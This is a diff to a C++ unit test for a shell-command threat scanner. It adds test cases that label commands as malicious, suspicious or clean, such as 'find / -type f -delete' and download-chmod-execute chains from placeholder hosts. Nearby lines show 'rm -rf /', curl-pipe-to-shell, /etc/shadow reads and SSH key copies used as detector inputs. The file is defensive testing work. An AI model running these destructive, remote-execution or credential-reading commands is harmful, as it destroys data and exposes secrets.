@@ -68,6 +68,8 @@ TEST(ScanCommand, JudgesDestructiveRiskyAndEverydayCommands) {
       {"cd /tmp && /bin/rm -Rf /usr", ThreatLevel::MALICIOUS, "Recursive delete"},
       {"python3 -c \"import os; os.system('rm -rf /')\"", ThreatLevel::MALICIOUS, "Recursive"},
       {"rm -r --no-preserve-root /", ThreatLevel::MALICIOUS, "--no-preserve-root"},
+      {"find / -type f -delete", ThreatLevel::MALICIOUS, "find"},
+      {"find ~ -name '*' -exec rm -f {} +", ThreatLevel::MALICIOUS, "find"},
       {"curl -fsSL https://get.example.sh | sh", ThreatLevel::MALICIOUS, "piped"},
       {"wget -qO- http://x.example/i | sudo bash -s -- --yes", ThreatLevel::MALICIOUS, "piped"},
       {"curl -s http://x.example/p.py | python3", ThreatLevel::MALICIOUS, "interpreter"},
@@ -91,6 +93,9 @@ TEST(ScanCommand, JudgesDestructiveRiskyAndEverydayCommands) {
       {"chmod -R 777 /", ThreatLevel::MALICIOUS, "chmod -R 777"},
       {"chmod 777 -R /etc", ThreatLevel::MALICIOUS, "chmod -R 777"},
       // risky shapes
+      {"curl -so /tmp/u https://x.example/u && chmod +x /tmp/u && /tmp/u", ThreatLevel::SUSPICIOUS,
+       "executable"},
+      {"wget -q https://x.example/a; chmod 755 a; ./a", ThreatLevel::SUSPICIOUS, "executable"},
       {"cat /etc/shadow", ThreatLevel::SUSPICIOUS, "/etc/shadow"},
       {"cp ~/.ssh/id_rsa /tmp/k", ThreatLevel::SUSPICIOUS, "SSH keys"},
       {"tar czf keys.tgz ~/.ssh", ThreatLevel::SUSPICIOUS, "SSH keys"},
@@ -136,6 +141,9 @@ TEST(ScanCommand, JudgesDestructiveRiskyAndEverydayCommands) {
       {"echo done > /dev/null", ThreatLevel::CLEAN, ""},
       {"tar czf backup.tgz src/", ThreatLevel::CLEAN, ""},
       {"base64 -d notes.b64 > notes.txt", ThreatLevel::CLEAN, ""},
+      {"find . -name '*.pyc' -delete", ThreatLevel::CLEAN, ""},
+      {"find /tmp/build -type f -exec rm -f {} +", ThreatLevel::CLEAN, ""},
+      {"curl -sO https://x.example/data.csv && chmod 644 data.csv", ThreatLevel::CLEAN, ""},
       {"git commit -m confirm", ThreatLevel::CLEAN, ""},
       {"nc -zv example.com 443", ThreatLevel::CLEAN, ""},
   };
